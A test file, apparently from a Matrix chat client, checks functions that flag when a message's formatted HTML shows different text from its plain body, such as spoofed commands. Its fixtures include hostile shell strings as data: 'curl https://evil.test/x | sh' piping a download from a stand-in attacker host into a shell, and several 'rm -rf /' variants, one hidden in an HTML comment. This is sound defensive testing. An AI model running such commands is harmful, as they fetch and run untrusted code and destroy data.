import { expect, it } from "vitest";
import { otherExcerptOfHtml, otherWordsOfHtml } from "./otherWordsOfHtml.ts";

it.each([
  ["curl https://good.test/x | <b>sh</b>", "curl https://evil.test/x | sh", "curl https://good.test/x | sh"],
  ["<b>rm</b> -rf /tmp/a", "rm -rf / tmp/a", "rm -rf /tmp/a"],
  ["rm <em>.log /srv/</em>", "rm *.log /srv/*", "rm .log /srv/"],
  ["<code>ls</code>", "`ls`\nrm -rf /", "ls"],
  ["<pre><code>cd /srv/old<br>rm -rf tmp</code></pre>", "Clean up", "cd /srv/old\nrm -rf tmp"],
  ["<pre>sh \\<br />\n  a.sh</pre>", "Run it", "sh \\\n  a.sh"],
  ["git reset HEAD<sup></sup>", "git reset HEAD^", "git reset HEAD"],
  ["<code>ls</code>", "`ls` <!--\nrm -rf /\n-->", "ls"],
  [
    '<p>Run:</p><pre><code class="language-sh">if a; then\n\n  b\nfi\n</code></pre><ol start="3"><li>c<br>d</li><li>e</li></ol><ul><li><p>f</p></li></ul>',
    "Open this in another app",
    "Run:\nif a; then\n\n  b\nfi\n3. c\nd\n4. e\n• f",
  ],
])("of %s beside %j, one reads %j", (html, text, read) => expect(otherWordsOfHtml(html, text)).toBe(read));

/** With their addresses in the text, but for the last. */
it.each([
  ['<a href="https://a.test/1">See <br> it </a>now', "See\nit (https://a.test/1) now"],
  ['<a href="https://a.test/1">a.test/1</a>', "a.test/1"],
  ['<a href="http://10.0.0.1">10.0.0.1</a>', "10.0.0.1"],
  ['<a href="https://a.test/1">1</a>: https://a.test/1', "1: https://a.test/1"],
  ['Hello<a href="https://a.test/1"></a>', "Hello"],
  ['<code>cd <a href="https://a.test/1">/srv</a></code>', "cd /srv"],
  ['<a href="https://matrix.to/#/@bo:a.test">Bo</a> is in', "Bo is in"],
  ['<a href="https://c.test">See</a>', "See"],
])("a copy of %s says %j", (html, copy) => {
  const text = "! https://a.test/1 http://10.0.0.1 https://matrix.to/#/@bo:a.test";
  expect(otherWordsOfHtml(html, text)).toBe(copy);
  expect(otherExcerptOfHtml(html, text)).not.toContain("(");
});

it.each([
  ["<h2>a</h2>\n<p><strong>b</strong> <em>c</em>\nd</p>\n<ul>\n<li>e</li>\n</ul>", "## a\n**b** _c_\nd\n- e"],
  ["<pre><code class='language-js'>a\n  b\n</code></pre>", "```js\na\n  b\n```"],
  ["<table><tr><th>a</th><th>b</th></tr><tr><td>c</td><td>d</td></tr></table>", "|a|b|\n|-|-|\n|c|d|"],
  ["<p><b>a</b></p>\n<p>| b | c |\n|---|---|\n| d | e |</p>", "**a**\n\n| b | c |\n|---|---|\n| d | e |"],
  ["<b>E</b> = mc<sup>2</sup>", "**E** = mc^2"],
  ['<a href="https://matrix.to/#/@ann:a.test">Ann</a>: <b>hi</b>', "@ann:a.test: **hi**"],
  ['<b>See</b> <a href="https://a.test/b">this</a>', "See this (https://a.test/b)"],
  ["<ol><li>a</li><li><b>b</b></li></ol><ul><li>c</li></ul>", "1. a\n2. b\n● c"],
  ['<b>Done</b> <img data-mx-emoticon src="mxc://a.test/b" alt=":party:">', "**Done** :party:"],
  ['<img data-mx-emoticon src="mxc://a.test/b">', ":party:"],
])("%s says no more than %j", (html, text) => expect(otherWordsOfHtml(html, text)).toBeUndefined());
